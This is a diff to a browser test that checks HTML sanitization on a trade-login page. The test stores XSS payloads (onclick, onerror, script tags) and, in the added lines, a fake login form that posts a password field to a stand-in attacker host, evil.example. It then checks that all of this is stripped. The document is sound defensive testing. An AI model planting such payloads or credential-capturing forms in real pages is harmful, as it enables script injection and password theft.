@@ -98,7 +98,8 @@ describe('trade login in the web host', () => {
       bridge.storageMgr.setItem('rememberLoginTradeVersion', '999999')
       bridge.storageMgr.setItem(
         'rememberLoginTradeContent',
-        '<h3 onclick="window.__hit=1">风险</h3><img src="x" onerror="window.__hit=2"><script>window.__hit=3</script>',
+        '<h3 onclick="window.__hit=1">风险</h3><img src="x" onerror="window.__hit=2"><script>window.__hit=3</script>' +
+          '<form action="https://evil.example/"><p>请输入</p><input type="password" name="p"><textarea></textarea><select><option>1</option></select><button formaction="https://evil.example/">登录</button></form>',
       )
       bridge.pageMgr.open('loginTrade', '')
     })
@@ -112,7 +113,7 @@ describe('trade login in the web host', () => {
         hit: (window as unknown as { __hit?: number }).__hit ?? null,
       }
     })
-    expect(shown.html).toBe('<h3>风险</h3><img src="x">')
+    expect(shown.html).toBe('<h3>风险</h3><img src="x"><p>请输入</p>1登录')
     expect(shown.hit).toBeNull()
     await page.context().close()
   })
